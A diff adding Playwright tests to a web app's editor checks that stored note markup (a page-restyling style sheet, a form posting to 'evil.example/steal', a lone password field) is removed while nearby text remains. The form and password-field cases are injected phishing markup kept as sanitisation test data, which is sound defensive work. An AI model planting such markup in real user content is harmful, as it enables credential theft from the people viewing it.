@@ -448,3 +448,27 @@ test('stored markup with a script handler opens in the editor without running it
 	expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
 	await context.close();
 });
+
+test.describe('stored markup the editor drops', () => {
+	const cases = [
+		{ name: 'a style sheet', markup: '<style>body { background: rgb(255, 0, 0) !important; }</style>', gone: 'style' },
+		{
+			name: 'a form with a field',
+			markup: '<form action="https://evil.example/steal"><input name="p" value="x"></form>',
+			gone: 'form, input'
+		},
+		{ name: 'a lone field', markup: '<input type="password" placeholder="Password">', gone: 'input' }
+	];
+	for (const c of cases)
+		test(`${c.name} is not in the editor, and the text beside it is`, async ({ browser }) => {
+			const member = await stack.createMember({ fullName: 'Markup Form' });
+			await insertNote(member.id, { title: 'Asing', content: `<p>halo</p>${c.markup}<p>dunia</p>` });
+			const { context, page } = await signedInOnTasks(browser, member);
+			await openPanel(page);
+			await cards(page).first().click();
+			await expect(editor(page)).toContainText('dunia');
+			await expect(editor(page).locator(c.gone)).toHaveCount(0);
+			await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
+			await context.close();
+		});
+});
